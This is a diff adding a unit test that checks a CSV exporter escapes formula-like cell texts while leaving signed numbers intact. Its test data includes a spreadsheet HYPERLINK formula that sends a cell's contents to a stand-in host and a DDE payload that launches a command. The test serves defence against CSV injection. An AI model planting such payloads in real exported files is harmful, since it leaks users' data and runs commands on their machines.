@@ -24,3 +24,11 @@ test('cells with commas, quotes and line breaks read back as they were', () => {
   expect(csvText(['a'], [[null]])).toBe('\ufeffa\n');
   expect(csvText(['a', 'b'], [])).toBe('\ufeffa,b\n');
 });
+
+test('texts of the data never run as formulas, and signed numbers stay numbers', () => {
+  const formulas = ['=HYPERLINK("http://a.example/?"&A1,"x")', "-2+cmd|'/C calc'!A0", '@SUM(1)'];
+  const numbers = ['-12.5%', '+3', '-¥1,234.50', '-', '='];
+  const [, ran, kept] = readCsv(csvText(['a'], [formulas, numbers]));
+  expect(ran).toEqual(formulas.map((text) => `="${text.replaceAll('"', '""')}"`));
+  expect(kept).toEqual(numbers);
+});
